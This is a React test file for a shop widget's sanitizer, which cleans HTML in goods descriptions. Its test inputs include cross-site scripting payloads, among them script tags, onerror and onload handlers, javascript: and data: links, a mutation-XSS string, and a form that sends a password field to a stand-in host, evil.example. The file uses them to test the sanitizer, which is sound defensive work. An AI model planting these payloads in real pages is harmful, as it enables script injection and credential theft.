import { render, screen, waitFor } from '@testing-library/react';
import { GoodsInfoHtml } from '@/widget/goods_info_html';
import { sanitizeGoodsHtml } from '@/widget/goods_html_sanitizer';

function parse(html: string): HTMLElement {
  const host = document.createElement('div');
  host.innerHTML = sanitizeGoodsHtml(html);
  return host;
}

const eventAttributes = (root: HTMLElement) =>
  [...root.querySelectorAll('*')].flatMap((el) => [...el.attributes].map((a) => a.name)).filter((name) => name.startsWith('on'));

describe('goods description sanitizing', () => {
  it.each([
    '<script>alert(1)</script><p>好物</p>',
    '<img src=x onerror=alert(1)>',
    '<svg><script>alert(1)</script></svg>',
    '<svg onload=alert(1)><circle r="4"/></svg>',
    '<a href="javascript:alert(1)">点我</a>',
    '<a href="  JaVaScRiPt:alert(1)">点我</a>',
    '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">点我</a>',
    '<iframe src="javascript:alert(1)"></iframe>',
    '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
    '<form action="https://evil.example/steal"><input name="pwd"><button formaction="javascript:alert(1)">go</button></form>',
    '<body onload=alert(1)><div onclick="alert(1)" style="color:red">x</div>',
    '<object data="javascript:alert(1)"></object><embed src="javascript:alert(1)">',
    '<style>body{display:none}</style><p>文字</p>',
  ])('%s leaves no script, event attribute, script link, form or style sheet', (html) => {
    const root = parse(html);
    expect(root.querySelectorAll('script, iframe, object, embed, form, input, button, style')).toHaveLength(0);
    expect(eventAttributes(root)).toEqual([]);
    for (const link of root.querySelectorAll('a')) {
      expect(link.getAttribute('href') ?? '').not.toMatch(/^\s*(javascript|data|vbscript):/i);
    }
  });

  it('keeps web links, opened in a new page without access to the app', () => {
    const link = parse('<a href="https://example.com/art">详情</a>').querySelector('a')!;
    expect(link.getAttribute('href')).toBe('https://example.com/art');
    expect(link.getAttribute('target')).toBe('_blank');
    expect(link.getAttribute('rel')).toContain('noopener');
  });

  it('keeps the description itself: text, pictures (lazy) and tables', () => {
    const root = parse('<p>青花<b>瓷</b></p><img src="https://cdn.example/a.jpg"><table><tr><td>尺寸</td><td>30cm</td></tr></table>');
    expect(root.textContent).toBe('青花瓷尺寸30cm');
    expect(root.querySelector('img')).toHaveAttribute('loading', 'lazy');
    expect(root.querySelectorAll('td')).toHaveLength(2);
  });
});

describe('GoodsInfoHtml', () => {
  it('renders the sanitized description once the sanitizer has loaded', async () => {
    render(<GoodsInfoHtml html={'<p>介绍</p><img src=x onerror="window.__hit=1">'} />);
    expect(await screen.findByText('介绍')).toBeInTheDocument();
    expect(screen.getByTestId('goods-info-html').querySelector('img')).not.toHaveAttribute('onerror');
  });

  it('shows nothing for an empty description and follows a new one', async () => {
    const { rerender } = render(<GoodsInfoHtml html="" />);
    expect(screen.getByTestId('goods-info-html')).toBeEmptyDOMElement();
    rerender(<GoodsInfoHtml html="<p>新的</p>" />);
    await screen.findByText('新的');
    rerender(<GoodsInfoHtml html="<p>再换</p>" />);
    await waitFor(() => expect(screen.queryByText('新的')).not.toBeInTheDocument());
    expect(await screen.findByText('再换')).toBeInTheDocument();
  });
});
